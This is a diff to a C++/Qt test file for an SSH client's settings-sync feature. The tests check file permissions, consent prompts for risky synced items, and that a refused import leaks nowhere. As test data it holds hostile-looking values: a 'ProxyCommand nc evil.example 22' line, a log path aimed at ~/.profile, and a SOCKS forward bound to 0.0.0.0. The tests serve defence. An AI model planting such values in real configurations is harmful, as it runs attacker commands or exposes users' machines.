@@ -1,9 +1,11 @@
 // "Sync Now", the sync timers, and program items that arrive by sync.
 #include "app/sync.h"
 #include "session/session.h"
+#include "tools/tools_controller.h"
 #include "modal_driver.h"
 #include "tools_fixture.h"
 #include "profile_file.h"
+#include "timer_barrier.h"
 
 #include <QDateTime>
 #include <QJsonArray>
@@ -69,6 +71,7 @@ private Q_SLOTS:
     void anotherRunningProgramPicksUpAChangeWithinThePoll();
     void programItemsFromSyncWaitForTheUsersYes();
     void aSyncFolderWrittenByAnyoneBringsNoLocalPathAndHoldsForwarding();
+    void anImportQuestionLeftOpenReachesNeitherTheDiskNorTheSyncFolder();
 
 private:
     std::unique_ptr<QTemporaryDir> temp;
@@ -135,6 +138,10 @@ void SyncCommandTest::aMenuSyncWithoutChangesSaysSoATimerSyncDoesNot()
     QVERIFY(triggerMenuEntry(window, "Tools", "Sync Now"));
     QCOMPARE(window.statusBar()->currentMessage(), QString("Sync: everything is up to date."));
     QVERIFY(QFile::exists(folder() + "/corvaso-sync.json"));
+    // Hosts, user names and commands are in it: for its owner only.
+    QCOMPARE(QFile::permissions(folder() + "/corvaso-sync.json")
+                 & (QFileDevice::ReadGroup | QFileDevice::WriteGroup | QFileDevice::ReadOther | QFileDevice::WriteOther),
+             QFileDevice::Permissions());
     window.statusBar()->clearMessage();
     window.syncNow(true);
     QCOMPARE(window.statusBar()->currentMessage(), QString());
@@ -211,7 +218,7 @@ void SyncCommandTest::programItemsFromSyncWaitForTheUsersYes()
     QCOMPARE(refused.seen("QMessageBox").size(), 1);
     const QString question = refused.seen("QMessageBox").at(0);
     QVERIFY2(question.startsWith("Sync|The sync folder brings 2 item(s) that run programs on this computer or "
-                                 "forward its SSH agent or X display:"),
+                                 "forward its ports, SSH agent, X display or Kerberos credentials:"),
              qPrintable(question));
     QVERIFY(question.contains("ProxyCommand nc evil.example 22"));
     QVERIFY(question.contains("/usr/bin/xcalc"));
@@ -280,7 +287,7 @@ void SyncCommandTest::aSyncFolderWrittenByAnyoneBringsNoLocalPathAndHoldsForward
     QCOMPARE(asked.size(), 1);
     QCOMPARE(asked.at(0),
              QString::fromUtf8("Sync|The sync folder brings 1 item(s) that run programs on this computer or forward "
-                               "its SSH agent or X display:\n• Session \"Jump\": agent forwarding — on\n\nApply "
+                               "its ports, SSH agent, X display or Kerberos credentials:\n• Session \"Jump\": agent forwarding — on\n\nApply "
                                "them? Until you answer Yes, your own settings for these items stay as they are; "
                                "everything else of the sync is applied. Answer Yes only if you trust everyone who "
                                "can write to the sync folder."));
@@ -307,6 +314,57 @@ void SyncCommandTest::aSyncFolderWrittenByAnyoneBringsNoLocalPathAndHoldsForward
     QCOMPARE(allowed.seen("QMessageBox").size(), 1);
     QCOMPARE(trusting.config.session("jump").value("agentForward"), QJsonValue(true));
     QVERIFY(!trusting.config.session("board").contains("logPath"));
+}
+
+void SyncCommandTest::anImportQuestionLeftOpenReachesNeitherTheDiskNorTheSyncFolder()
+{
+    // Short timers, so that polls come due while the question is open.
+    const int pollMs = 100;
+    ToolsController::syncPollMs = pollMs;
+    ToolsController::firstSyncMs = pollMs;
+    auto restore = qScopeGuard([] {
+        ToolsController::syncPollMs = 3000;
+        ToolsController::firstSyncMs = 2000;
+    });
+    QVERIFY(writeProfileFile(temp->filePath("a"), QJsonObject{{"sessions", QJsonArray{session("s-1", "router")}},
+                                                              {"global", QJsonObject{{"syncFolder", folder()}}}}));
+    QVERIFY(writeProfileFile(temp->filePath("b"), QJsonObject()));
+    Config other(temp->filePath("b"));
+    QVERIFY(other.load());
+    QJsonObject refused = session("s-refused", "refused");
+    refused.insert("logPath", QDir::homePath() + "/.profile");
+    refused.insert("forwards", "D|0.0.0.0:2298");
+    const QString file = temp->filePath("refused.json");
+    QVERIFY(writeFile(file, QJsonDocument(QJsonObject{{"schema", 1}, {"sessions", QJsonArray{refused}}}).toJson()));
+
+    MainWindow window(temp->filePath("a"), false);
+    QVERIFY(runPastTimersDueWithin(3 * pollMs));  // the first sync
+    QTRY_VERIFY_WITH_TIMEOUT(QFile::exists(folder() + "/corvaso-sync.json"), 15000);
+
+    QByteArray settingsBefore;
+    QByteArray syncBefore;
+    const auto leaveOpenThenRefuse = [&](QMessageBox &box) {
+        // Another computer changes the sync file now, so every poll of this window wants to merge.
+        QVERIFY(rewriteProfileSections(other, QJsonObject{{"sessions", QJsonArray{session("s-2", "remote")}}}));
+        QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
+        settingsBefore = fileContent(temp->filePath("a/settings.json"));
+        syncBefore = fileContent(folder() + "/corvaso-sync.json");
+        QVERIFY(runPastTimersDueWithin(3 * pollMs));
+        box.button(QMessageBox::No)->click();
+    };
+    Driver driver({Driver::chooseFile(file), Driver::on<QMessageBox>(leaveOpenThenRefuse)});
+    QVERIFY(triggerMenuEntry(window, "Tools", "Import settings…"));
+    QCOMPARE(driver.seen("QMessageBox").size(), 1);
+    QVERIFY(driver.seen("QMessageBox").at(0).contains("D|0.0.0.0:2298"));
+    QVERIFY(!settingsBefore.isEmpty() && syncBefore.contains("s-2"));
+    QCOMPARE(fileContent(temp->filePath("a/settings.json")), settingsBefore);
+    QCOMPARE(fileContent(folder() + "/corvaso-sync.json"), syncBefore);
+    QVERIFY(!hasSession(window.config.root, "s-refused"));
+
+    // Once answered, the waiting merge runs and shares nothing of the refused file.
+    QTRY_VERIFY_WITH_TIMEOUT(hasSession(savedSettings(temp->filePath("a")), "s-2"), 15000);
+    QVERIFY(!fileContent(folder() + "/corvaso-sync.json").contains("refused"));
+    QVERIFY(!hasSession(savedSettings(temp->filePath("a")), "s-refused"));
 }
 
 QTEST_MAIN(SyncCommandTest)
